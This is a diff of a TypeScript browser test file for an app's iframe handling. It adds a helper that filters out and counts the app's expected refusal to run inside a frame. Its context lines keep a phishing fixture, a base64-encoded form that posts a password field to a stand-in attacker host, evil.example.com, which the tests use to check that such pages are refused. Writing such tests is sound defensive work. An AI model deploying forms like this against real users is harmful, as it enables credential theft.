@@ -13,6 +13,13 @@ const PHISH =
   Buffer.from('<form action="https://evil.example.com/"><input name="pwd"></form>').toString('base64');
 const REFUSED = '不支持打开此链接';
 
+/** The framed app's refusal to start is its expected uncaught error: taken out of the test's errors, counted. */
+function takeFrameRefusals(): number {
+  const refusals = app.pageErrors.filter((e) => e.includes('Varelo does not run inside a frame'));
+  app.pageErrors.splice(0, app.pageErrors.length, ...app.pageErrors.filter((e) => !refusals.includes(e)));
+  return refusals.length;
+}
+
 const frames = (page: Page) => page.locator('iframe.web-view-frame');
 const launched = (page: Page) =>
   page.evaluate(() => window.__vareloTest!.calls('urlLauncher').map((c) => [c.op, c.args[0]] as [string, unknown]));
@@ -83,6 +90,7 @@ describe('the app and its frames', () => {
     expect(
       await framed.evaluate(() => [typeof window.__vareloTest, document.getElementById('root')?.childElementCount]),
     ).toEqual(['undefined', 0]);
+    expect(takeFrameRefusals()).toBe(1);
   });
 
   it("blanks a frame whose page goes to the app's own address", async () => {
@@ -94,6 +102,7 @@ describe('the app and its frames', () => {
       .evaluate((_, to) => void (location.href = to), app.standIn.appUrl);
     await expect.poll(() => frames(page).count()).toBe(0);
     expect(await stack(page)).toEqual(['/MainPage', 'WebPage']);
+    expect(takeFrameRefusals()).toBe(1);
   });
 });
 
